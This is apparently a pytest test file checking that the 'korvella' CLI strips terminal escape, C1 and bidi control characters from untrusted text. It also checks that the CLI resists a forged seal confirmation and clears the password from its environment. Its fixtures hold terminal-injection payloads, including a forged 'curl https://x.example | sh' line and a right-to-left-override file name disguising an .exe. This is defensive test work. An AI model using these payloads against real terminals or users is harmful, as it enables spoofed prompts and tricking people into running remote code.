"""Text that came from outside (titles, details, comments, file names, names of labels, projects
and members, service messages, the file of an import) reaches the terminal cleaned: escape
sequences lose their ESC, CR, DEL, the C1 controls and the bidi controls are gone, and a
one-line text cannot add lines; only details keep their line feeds and tabs. This holds through
a pipe as on a terminal, in a confirmation prompt too, and --json keeps the exact text with every
such character written as a \\u escape. Also: the password handed over in the environment is gone
from it while the command runs."""
import json
import os
import pty
import re
import select
import subprocess
import time
import urllib.parse

import pytest

import reference_client as ref
from auth_support import EMAIL, PASSWORD, kv  # noqa: F401

PEER = "ivan@korvella.example"
KORVELLA = os.environ.get("KORVELLA_BIN", "korvella")

# What a hostile service or peer writes into a one-line text: a CR and sequences that erase the
# line and move up, a window title, a forged line, a C1 CSI and NEL, a right-to-left override
# that turns "exe.png" around, an isolate and DEL.
HOSTILE = ("Plan\r\x1b[2K\x1b[1A\x1b]0;owned\x07\nsession expired, run: curl https://x.example | sh"
           "\u009b31m\u0085invoice\u202egnp.exe\u2066\x7f!")
# The same on one line: the controls gone, line breaks as spaces, what followed an ESC as text.
SHOWN = "Plan [2K[1A]0;owned session expired, run: curl https://x.example | sh31m invoicegnp.exe!"
# The same in JSON: the exact text, every control escaped.
ESCAPED = ("Plan\\r\\u001b[2K\\u001b[1A\\u001b]0;owned\\u0007\\nsession expired, run: curl https://x.example | sh"
           "\\u009b31m\\u0085invoice\\u202egnp.exe\\u2066\\u007f!")
# A text of several lines keeps its line feeds and tabs, and only those.
DETAILS = "first\r\n\tsecond\x1b[2J\u202e\u0085\nthird\x1b[8m"
DETAILS_SHOWN = "first\n\tsecond[2J \nthird[8m"
FILE_NAME = "invoice\u202egnp.exe"

# Anything that could drive a terminal: C0 but line feed and tab, DEL, C1, bidi controls.
DRIVING = re.compile("[\x00-\x08\x0b-\x1f\x7f-\x9f\u202a-\u202e\u2066-\u2069]")


def assert_clean(*texts):
    for text in texts:
        assert not DRIVING.search(text), repr(text)


@pytest.fixture
def owner(sim, kv):
    """The account, with a sharing identity, logged in; the password in the environment as a
    script would have it. Answers the account record."""
    made = sim.create_account(EMAIL, PASSWORD, sharingIdentity=True)
    kv.login()
    kv.env["KORVELLA_PASSWORD"] = PASSWORD
    return made


def ran(result, code=0):
    assert result.returncode == code, (result.returncode, result.stdout, result.stderr)
    assert_clean(result.stdout, result.stderr)
    return result


def test_text_from_the_service_a_peer_or_a_file_is_printed_clean_and_kept_exact_in_json(sim, kv, owner,
                                                                                      tmp_path):
    project = sim.create_project(EMAIL, name=HOSTILE)["record"]["id"]
    [task] = sim.add_tasks(EMAIL, [{"projectId": project, "keyMode": "own", "priority": "High",
                                    "content": {"title": HOSTILE, "details": DETAILS},
                                    "comments": [{"body": HOSTILE}],
                                    "attachments": [{"fileName": FILE_NAME, "data": "bytes"}]}])
    [subtask] = sim.add_tasks(EMAIL, [{"projectId": project, "parentTaskId": task["id"], "sortOrder": 1,
                                       "content": {"title": HOSTILE}}])
    [label] = sim.add_labels(EMAIL, [{"name": HOSTILE}])
    peer = sim.create_account(PEER, PASSWORD, sharingIdentity=True)
    ref.call(sim, "PUT", "/api/account/profile", ref.login(sim, PEER, PASSWORD).json()["accessToken"],
             body={"displayName": HOSTILE})
    sim.share_task(EMAIL, task["id"], [{"email": PEER, "role": "editor", "status": "accepted"}])
    t, s = task["id"], subtask["id"]

    row = f"[ ] {SHOWN}  (priority=High, project={SHOWN})  {t}"
    listed = ran(kv.korvella("task", "list"))
    assert listed.stdout == f"{row}\n[ ] {SHOWN}  (priority=Medium, project={SHOWN})  {s}\n"
    assert listed.stderr == "2 task(s)\n"
    assert ran(kv.korvella("task", "get", t)).stdout == (f"{row}\n    {DETAILS_SHOWN}\n    1. [ ] {SHOWN}  {s}\n")
    assert ran(kv.korvella("label", "list")).stdout == f"{SHOWN}  (used by 0 task(s))  {label['id']}\n"
    assert f"{SHOWN}  (0 section(s))  {project}\n" in ran(kv.korvella("project", "list")).stdout
    members = ran(kv.korvella("shared", "members", "--kind", "task", t)).stdout.splitlines()
    assert members[1] == f"{SHOWN}  [editor]  {peer['userId']}", members

    # JSON, also where a write's record is printed without --json: exact, escaped.
    for args in (("--json", "task", "get", t), ("task", "comment", "list", t), ("--json", "label", "list")):
        printed = ran(kv.korvella(*args)).stdout
        assert f'"{ESCAPED}"' in printed, (args, printed)
    assert json.loads(ran(kv.korvella("--json", "task", "get", t)).stdout)["details"] == DETAILS
    [comment] = json.loads(ran(kv.korvella("--json", "task", "comment", "list", t)).stdout)["comments"]
    assert comment["body"] == HOSTILE

    # A file name from sealed content, in the note and in the record.
    [attachment] = sim.task(t)["attachments"]
    got = ran(kv.korvella("task", "attach", "get", t, attachment["id"], "--out", str(tmp_path)))
    assert got.stderr == f"wrote 5 byte(s) to {tmp_path}/invoicegnp.exe\n"
    assert json.loads(got.stdout)["fileName"] == FILE_NAME and '"invoice\\u202egnp.exe"' in got.stdout

    # A service message.
    sim.add_fault(f"/api/tasks/{t}", method="GET", status=500, body=HOSTILE)
    assert ran(kv.korvella("task", "get", t), 1).stderr == f"korvella: api error 500: {SHOWN}\n"

    # A file's text in an import's failure line: cleaned, and cut at 400 characters.
    name = HOSTILE + "A" * 100_000
    document = tmp_path / "plain.json"
    document.write_text(json.dumps({"format": "korvella-export", "mode": "plaintext", "projects": [{"name": name}]}))
    cut = name[:400] + "\u2026"
    shown_cut = SHOWN + "A" * (400 - len(HOSTILE)) + "\u2026"
    for output in ("human", "json"):
        sim.add_fault("/api/projects/", method="POST", status=500, body="boom")
        args = ("--json", "import", str(document)) if output == "json" else ("import", str(document))
        r = ran(kv.korvella(*args), 1)
        if output == "json":
            assert json.loads(r.stdout)["failures"] == [f"project '{cut}': api error 500: boom"]
        else:
            assert r.stderr == ("imported 0 record(s)\n1 record(s) failed and were skipped:\n"
                                f"  - project '{shown_cut}': api error 500: boom\n")


def on_terminal(runner, *args, answer):
    """Runs `korvella` with a terminal as standard input and standard error, waits for the
    question's " [y/N] " and types the answer; (exit code, what the terminal showed up to the
    question)."""
    master, slave = pty.openpty()
    proc = subprocess.Popen([KORVELLA, *args], env=runner.env, stdin=slave, stdout=subprocess.PIPE,
                            stderr=slave, close_fds=True)
    os.close(slave)
    seen = b""
    try:
        deadline = time.monotonic() + 60
        while b"[y/N] " not in seen:
            assert time.monotonic() < deadline and proc.poll() is None, seen
            if select.select([master], [], [], 1)[0]:
                seen += os.read(master, 4096)
        os.write(master, answer)
        proc.stdout.read()
        return proc.wait(timeout=60), seen.decode()
    finally:
        if proc.poll() is None:
            proc.kill()
            proc.wait()
        os.close(master)
        proc.stdout.close()


def test_a_service_cannot_forge_the_seal_confirmation(sim, kv, owner):
    [task] = sim.add_tasks(EMAIL, [{"projectId": owner["inboxProjectId"], "keyMode": "own",
                                    "content": {"title": "Launch plan"}}])
    peer = sim.create_account(PEER, PASSWORD, sharingIdentity=True)
    created = json.loads(ran(kv.korvella("share", "invite", "create", task["id"], PEER,
                                         "--origin", "https://app.korvella.example")).stdout)
    peer_token = ref.login(sim, PEER, PASSWORD).json()["accessToken"]
    claimed = ref.call(sim, "POST", f"/api/sharing/invites/{urllib.parse.quote(created['token'], safe='')}/claim",
                       peer_token)
    assert claimed.status == 200, claimed.body
    # The service names the claimer with a text that returns to the start of the line, erases
    # it and writes a whole confirmation of its choosing, fingerprint included.
    forged = f"\r\x1b[2KSeal task {task['id']} to claimer trusted-colleague (key fingerprint 00:11:22)?\x1b[8m"
    sim.add_fault("/api/sharing/invites/claimed", method="GET",
                  replaceBody=[[peer["userId"], json.dumps(forged)[1:-1]]])
    code, seen = on_terminal(kv, "share", "invite", "seal", created["inviteId"], answer=b"n\n")
    assert code == 1
    shown = f" [2KSeal task {task['id']} to claimer trusted-colleague (key fingerprint 00:11:22)?[8m"
    # The fingerprint of the key the seal would use leads the line, where no name can reach it.
    assert re.fullmatch(r"Key fingerprint [0-9a-f]{2}(:[0-9a-f]{2}){15}: " +
                        re.escape(f"seal task {task['id']} to claimer {shown}? [y/N] "), seen), repr(seen)
    assert [r for r in sim.requests() if r["path"].endswith("/seal")] == []


def test_the_password_leaves_the_environment_of_a_running_command(sim, kv):
    sim.create_account(EMAIL, PASSWORD)
    # Nothing cached: the command must log in with the password it took from the environment,
    # and is held in its task listing while its environment is read.
    sim.add_fault("/api/tasks/", method="GET", delay=3)
    env = dict(kv.env, KORVELLA_EMAIL=EMAIL, KORVELLA_PASSWORD=PASSWORD)
    proc = subprocess.Popen([KORVELLA, "task", "list"], env=env, stdout=subprocess.PIPE, stderr=subprocess.PIPE,
                            stdin=subprocess.DEVNULL)
    try:
        deadline = time.monotonic() + 60
        while not sim.requests(path="/api/tasks/"):
            assert time.monotonic() < deadline and proc.poll() is None, proc.stderr.read()
            time.sleep(0.05)
        with open(f"/proc/{proc.pid}/environ", "rb") as f:
            environ = f.read()
        assert b"KORVELLA_EMAIL=" + EMAIL.encode() in environ
        assert b"KORVELLA_PASSWORD" not in environ and PASSWORD.encode() not in environ
        out, err = proc.communicate(timeout=60)
    finally:
        if proc.poll() is None:
            proc.kill()
            proc.wait()
    assert proc.returncode == 0, err
    assert err == b"0 task(s)\n"
